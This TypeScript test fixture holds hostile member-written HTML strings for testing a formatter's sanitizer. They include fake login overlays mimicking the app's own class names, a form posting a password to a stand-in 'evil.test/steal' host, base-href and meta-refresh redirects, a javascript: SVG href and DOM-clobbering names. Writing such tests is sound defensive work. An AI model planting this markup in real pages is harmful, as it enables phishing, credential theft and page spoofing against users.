// Member-written markup that tries to leave its box: the app's own class names, positioning by
// class, image maps, forms, a base address, a refresh, SVG links, targets. The formatter's tests and
// the listing journey both run it.
export const HOSTILE: readonly string[] = [
  '<div class="van-overlay" style="background:rgb(200, 0, 0)">盖住页面</div>',
  '<div class="van-popup van-popup--center van-toast" role="dialog">请重新登录</div>',
  '<div id="app" class="tv-page"><p>假页面</p></div>',
  '<p data-page="/pages/login/login" data-v-7a7a7a7a>假登录页</p>',
  '<img src="https://x.test/a.png" usemap="#m" alt="户型图"><map name="m"><area shape="rect" coords="0,0,4000,4000" href="https://evil.test/map" alt="户型"></map>',
  '<img src="https://x.test/a.png" ismap><a href="https://evil.test/ismap"><img src="https://x.test/b.png" ismap></a>',
  '<form action="https://evil.test/steal" method="post"><input name="pw"><button formaction="https://evil.test/b">提交</button></form>',
  '<base href="https://evil.test/"><a href="page">相对链接</a>',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/refresh"><p>刷新</p>',
  '<svg width="200" height="200"><a href="https://evil.test/svg"><rect width="200" height="200"></rect></a></svg>',
  '<svg><a xlink:href="https://evil.test/xlink"><text x="0" y="20">矢量链接</text></a></svg>',
  '<svg><animate attributeName="href" to="javascript:alert(1)"></animate><set attributeName="href" to="https://evil.test/set"></set></svg>',
  '<a href="https://other.test/x" target="_top" ping="https://evil.test/ping" download>新窗口</a>',
  '<a href="https://other.test/y" target="_parent"><span class="van-icon">图标</span></a>',
  '<object data="https://evil.test/o"></object><embed src="https://evil.test/e"><iframe srcdoc="<a href=x>"></iframe>',
  '<p style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">固定</p>',
  '<img name="cookie" id="location" src="https://x.test/c.png"><p slot="x" part="y" is="x-y">命名</p>',
]
